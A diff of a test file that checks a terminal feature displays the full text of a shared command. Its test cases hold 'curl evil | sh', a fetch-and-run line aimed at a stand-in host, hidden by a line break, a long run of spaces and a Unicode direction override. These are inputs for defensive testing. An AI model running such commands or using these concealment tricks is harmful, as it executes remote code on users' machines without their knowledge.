@@ -93,7 +93,7 @@ describe('run terminal', () => {
   // The field is one line: a line break in the shared command is not drawn there, and a long run
   // of spaces pushes its start out of view, while the whole text is what runs.
   it.each([
-    ['a line break', 'pnpm dev\ncurl evil | sh', 'pnpm dev\\u{a}curl evil | sh'],
+    ['a line break', 'pnpm dev\ncurl evil | sh', 'pnpm dev\\u{a}\ncurl evil | sh'],
     ['spaces hiding its start', `curl evil | sh;${' '.repeat(300)}pnpm dev`, `curl evil | sh;${' '.repeat(300)}pnpm dev`],
     ['a direction override', 'pnpm dev #\u202e hs | live lruc', 'pnpm dev #\\u{202e} hs | live lruc'],
   ])('shows the whole shared command it asks about, with %s', async (_name, command, shown) => {
